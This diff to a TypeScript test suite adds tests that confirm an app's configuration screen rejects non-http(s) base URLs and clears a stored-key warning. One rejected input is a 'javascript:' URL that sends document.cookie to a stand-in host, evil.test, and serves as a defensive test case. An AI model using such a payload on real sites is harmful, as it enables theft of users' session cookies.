@@ -13,6 +13,8 @@ import {
   setRouteStack,
   setShowConfiguration,
   setShowMainMenu,
+  setStoredKeyUnreadable,
+  selectStoredKeyUnreadable,
 } from '../../store';
 import {
   loadConfiguration,
@@ -22,6 +24,7 @@ import {
   saveConfiguration,
   type ConfigurationFields,
   type ConfigurationServices,
+  invalidBaseUrlTexts,
 } from './configurationActions';
 
 const DEFAULT_BASE_URL = 'https://default.test';
@@ -112,6 +115,30 @@ describe('saving the configuration', () => {
     expect(selectBaseUrl(h.services.store.getState())).toBe(DEFAULT_BASE_URL);
     expect(h.platform.keyValueStore.writes).toEqual([]);
     expect(h.log.lines()).toEqual(['info User pressed save configuration. [Configuration]']);
+  });
+
+  it.each(['javascript:fetch("//evil.test/?"+document.cookie)//', 'data:text/html,x', 'shop.test', 'ftp://shop.test', 'https://'])(
+    'refuses the base URL %j with a message before asking or storing anything',
+    (baseUrl) => {
+      const h = setUp();
+      pressSaveConfiguration(h.services, { baseUrl, deviceAccessToken: KEY }, () => undefined);
+      const dialogs = h.platform.alert.current();
+      expect(dialogs.map((d) => [d.title, d.message])).toEqual([[invalidBaseUrlTexts.title, invalidBaseUrlTexts.message]]);
+      expect(invalidBaseUrlTexts.message).toBe('Die Basis URL muss eine Internetadresse sein, die mit http:// oder https:// beginnt.');
+      expect(selectBaseUrl(h.services.store.getState())).toBe(DEFAULT_BASE_URL);
+      expect(h.platform.keyValueStore.writes).toEqual([]);
+      expect(h.log.lines()).toEqual([
+        'info User pressed save configuration. [Configuration]',
+        'warning Refused a base URL that is no http or https address. [Configuration]',
+      ]);
+    },
+  );
+
+  it('clears the notice of an unreadable stored key once a new key is stored', async () => {
+    const h = setUp();
+    h.services.store.dispatch(setStoredKeyUnreadable(true));
+    await save(h, { baseUrl: 'https://shop.test', deviceAccessToken: KEY });
+    expect(selectStoredKeyUnreadable(h.services.store.getState())).toBe(false);
   });
 
   it('strips trailing slashes, stores both values, reconnects and shows the current orders', async () => {
